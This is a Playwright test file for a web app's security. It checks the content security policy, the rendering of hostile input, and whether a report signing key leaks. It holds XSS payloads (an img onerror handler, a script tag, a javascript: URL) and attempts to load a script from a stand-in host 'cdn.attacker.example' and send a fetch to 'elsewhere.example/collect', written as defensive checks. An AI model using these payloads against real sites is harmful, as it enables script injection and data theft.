/**
 * The web build's content security policy, input that carries markup or script URLs, and the
 * report signing key, which must never leave the HMAC.
 */
import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import { expect, type Page, type Request, test } from "@playwright/test";
import {
  expectAppStillWorks,
  expectClean,
  navigateFreely,
  openApp,
  type PageWatch,
  tapOtherActivity,
  testAd,
  throughAnInterstitial,
  throwInPage,
  topRoute,
} from "./support";

/**
 * Has to equal the key the app under test signs with. The last test searches for this exact text,
 * so an outdated value would be found nowhere and the test would pass without proving anything.
 */
const SIGNING_KEY = "q7Rk2mXv";
/**
 * Each way of running script sets `__pwned` to a number of its own: 1 for the error handler, 2 for
 * the script element, 3 for the script URL, and 4 and 5 in the policy test below. A failure thus
 * tells which one ran.
 */
const MARKUP = '<img src="x" onerror="window.__pwned=1"><script>window.__pwned=2</script>';
const SCRIPT_URL = "javascript:window.__pwned=3";

/**
 * Policy violations, recorded from the first script on. The build's server sends the policy as a
 * header and the page carries it too, so each violation is reported once for each: counted once.
 */
async function recordViolations(page: Page) {
  // Init scripts run in documents loaded after this call, ahead of the page's own scripts, so this
  // has to come before openApp. Every new document starts an empty list.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener("securitypolicyviolation", (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  // The set keeps the order of first appearance, which the exact list further down depends on. It
  // also merges real repeats of the same directive and address.
  return () => page.evaluate(() => [...new Set((window as unknown as { __violations: string[] }).__violations)]);
}

/**
 * Handed to expectClean by the tests in which the browser may log a refusal. The first test passes
 * no pattern, as it expects no violation.
 */
const CSP_LINE = /Content Security Policy/;

test.describe("content security policy", () => {
  test("the app works under it, with an interstitial, and breaks none of its rules", async ({ page }) => {
    const violations = await recordViolations(page);
    const { watch } = await openApp(page, { threshold: 2 });
    await throughAnInterstitial(page, 2);
    await expectAppStillWorks(page);
    expect(await violations()).toEqual([]);
    await expectClean(page, watch);
  });

  test("comes as a header from the build's server, and no other origin can frame the app", async ({
    page,
    baseURL,
  }) => {
    const response = await page.request.get("/");
    // A missing header becomes an empty string, so the checks below fail with a plain message.
    const policy = response.headers()["content-security-policy"] ?? "";
    expect(policy).toContain("frame-ancestors 'none'");
    expect(policy).toContain("script-src 'self'");
    // The list itself is not served: the path is a page of the app like any other.
    expect(await (await page.request.get("/_headers")).text()).not.toContain("Content-Security-Policy:");

    // A page of another origin on this machine: a public one may not frame loopback at all.
    const framer = createServer((_, res) => {
      res.writeHead(200, { "Content-Type": "text/html" });
      res.end(`<iframe src="${baseURL}/" width="390" height="600"></iframe>`);
    });
    // Port 0 lets the system choose a free port. The port is part of an origin, so this page is
    // foreign to the app even on the same machine.
    await new Promise<void>((resolve) => framer.listen(0, "127.0.0.1", resolve));
    // Loaded, its frame included: the app's page would show its #root at once.
    await page.goto(`http://127.0.0.1:${(framer.address() as AddressInfo).port}/`, { waitUntil: "load" });
    // Can be closed already, since the page has been delivered. The check that follows needs the
    // finished load: a count of 0 would also hold for a frame that is still empty.
    framer.close();
    await expect(page.frameLocator("iframe").locator("#root")).toHaveCount(0);
  });

  test("refuses a script from another origin, an inline script and a connection elsewhere", async ({ page }) => {
    const violations = await recordViolations(page);
    // Lists the requests that got past the policy. The route would answer them with a working
    // script and open CORS headers, so a refusal below can only come from the browser and not from
    // a dead host.
    const reached: string[] = [];
    const { watch } = await openApp(page, {
      routes: (p) =>
        p.route(/^https:\/\/(cdn\.attacker|elsewhere)\.example\//, (route) => {
          reached.push(route.request().url());
          return route.fulfill({
            status: 200,
            headers: { "Content-Type": "text/javascript", "Access-Control-Allow-Origin": "*" },
            body: "window.__pwned = 4;",
          });
        }),
    });
    const outcome = await page.evaluate(async () => {
      const script = document.createElement("script");
      script.src = "https://cdn.attacker.example/inject.js";
      // The handlers are set before the element is appended, so neither outcome can be missed.
      const loaded = new Promise<string>((resolve) => {
        script.onload = () => resolve("loaded");
        script.onerror = () => resolve("refused");
      });
      document.head.append(script);
      // An inline script that is allowed runs during `append`, so it needs no promise of its own.
      const inline = document.createElement("script");
      inline.textContent = "window.__pwned = 5;";
      document.head.append(inline);
      const fetched = await fetch("https://elsewhere.example/collect").then(
        () => "sent",
        () => "refused",
      );
      // Properties are evaluated in order: `__pwned` is read after the outside script has loaded
      // or failed, when it would already have run.
      return { script: await loaded, fetched, pwned: (window as unknown as { __pwned?: number }).__pwned };
    });
    expect(outcome).toEqual({ script: "refused", fetched: "refused", pwned: undefined });
    expect(reached).toEqual([]);
    // Polled because violation events may arrive after the attempts have ended. The entries follow
    // the order of the attempts: outside script, inline script, fetch.
    await expect
      .poll(violations)
      .toEqual([
        "script-src-elem https://cdn.attacker.example/inject.js",
        "script-src-elem inline",
        "connect-src https://elsewhere.example/collect",
      ]);
    await expectAppStillWorks(page);
    await expectClean(page, watch, [CSP_LINE]);
  });
});

/**
 * Shared ending of the tests that feed in markup. They first make sure that the input was received
 * or the ad shown; otherwise finding nothing would prove little.
 */
async function expectNothingInjected(page: Page, watch: PageWatch) {
  const dialogs: string[] = [];
  page.on("dialog", (dialog) => {
    dialogs.push(dialog.message());
    // With a listener attached, Playwright leaves the dialog to it, and an unanswered one would
    // block the page.
    void dialog.dismiss();
  });
  await expectAppStillWorks(page);
  expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
  // Looks for what the payloads would become if parsed as HTML: the image, a link with the script
  // URL, or an element with the handler. Printed as text they match none of these.
  await expect(page.locator('img[src="x"], a[href^="javascript:"], [onerror]')).toHaveCount(0);
  expect(dialogs).toEqual([]);
  await expectClean(page, watch, [CSP_LINE]);
}

test.describe("input carrying markup and script URLs", () => {
  test("from the builder server: printed as text, applied nowhere", async ({ page }) => {
    // The script URL serves as a value and, through the computed key, as a member name, so both
    // sides of the JSON carry hostile text.
    const body = JSON.stringify({ note: MARKUP, link: SCRIPT_URL, [SCRIPT_URL]: MARKUP, isEnabled: true });
    const { watch } = await openApp(page, {
      routes: (p) =>
        p.route("https://api.tessaro.example/v3/ping/**", (route) =>
          route.fulfill({
            status: 200,
            headers: { "Access-Control-Allow-Origin": "*", "Content-Type": "text/html; charset=utf-8" },
            body,
          }),
        ),
    });
    // `toContain` on an array asks for an equal element, so one log line must be the whole body,
    // unaltered.
    await expect.poll(() => watch.lines).toContain(body);
    await expectNothingInjected(page, watch);
  });

  test("from the preview network's settings: every malformed member keeps its default", async ({ page }) => {
    const { watch } = await openApp(page, {
      threshold: 2,
      ads: { fill: MARKUP, loadLatencyMs: SCRIPT_URL, initLatencyMs: MARKUP, showFails: SCRIPT_URL },
    });
    // The defaults: ads fill and show.
    await expect(topRoute(page).getByRole("img", { name: "Test ad" })).toBeVisible();
    await throughAnInterstitial(page, 2);
    await expectNothingInjected(page, watch);
  });
});

test("the signing key appears in no log line, request, DOM attribute, storage entry or crash report", async ({
  page,
}) => {
  // Listening starts before the app is opened, so the requests of the first load are searched too.
  const requests: Request[] = [];
  page.on("request", (request) => requests.push(request));
  // The threshold's draw (0.01) is also the sampling draw: every crash report is sent.
  const { watch, hosts } = await openApp(page, { threshold: 2 });
  // Two navigations use up the threshold of 2, and the tap after them brings the ad.
  await navigateFreely(page, 2);
  await tapOtherActivity(page);
  await expect(testAd(page)).toBeVisible();
  // The impression's report is the one place the key is used.
  await expect.poll(() => requests.filter((r) => r.url().includes("/v3/event/")).length).toBe(1);
  await page.getByRole("button", { name: "Close ad" }).click();
  await throwInPage(page, watch, "deliberate, to carry breadcrumbs and extras");
  await expect.poll(() => hosts.crashReports.length).toBeGreaterThan(0);
  await expectAppStillWorks(page);

  const reports = hosts.crashReports.map((r) => r.postData() ?? "");
  // Makes sure the reports carry the parts in which a key could travel; without them the search
  // below would say little about crash reports.
  expect(reports.join("\n")).toContain("breadcrumbs");
  expect(reports.join("\n")).toContain('"extra"');
  // `allHeaders` is asynchronous and includes headers, such as cookies, that the plain `headers`
  // call leaves out. Address, headers and body are joined into one text per request.
  const sent = await Promise.all(
    requests.map(async (r) => [r.url(), JSON.stringify(await r.allHeaders()), r.postData() ?? ""].join("\n")),
  );
  const inPage = await page.evaluate(() => {
    const attributes = [...document.querySelectorAll("*")].flatMap((element) =>
      [...element.attributes].map((attribute) => `${attribute.name}=${attribute.value}`),
    );
    // `key(i)` is typed as possibly null, hence the fallback. Names are kept beside the values, so
    // a key used as an entry's name would be found as well.
    const stored = (storage: Storage) =>
      Array.from({ length: storage.length }, (_, i) => `${storage.key(i)}=${storage.getItem(storage.key(i) ?? "")}`);
    return {
      attributes,
      text: document.body.textContent ?? "",
      storage: [...stored(localStorage), ...stored(sessionStorage), document.cookie],
    };
  });
  const places: Record<string, string[]> = {
    "log lines": watch.lines,
    requests: sent,
    "crash reports": reports,
    "DOM attributes": inPage.attributes,
    "page text": [inPage.text],
    storage: inPage.storage,
  };
  // Filtering keeps the texts at fault, so a failure prints them, and `place` as the message says
  // where they were found.
  for (const [place, texts] of Object.entries(places)) {
    expect(
      texts.filter((text) => text.includes(SIGNING_KEY)),
      place,
    ).toEqual([]);
  }
  await expectClean(page, watch);
});
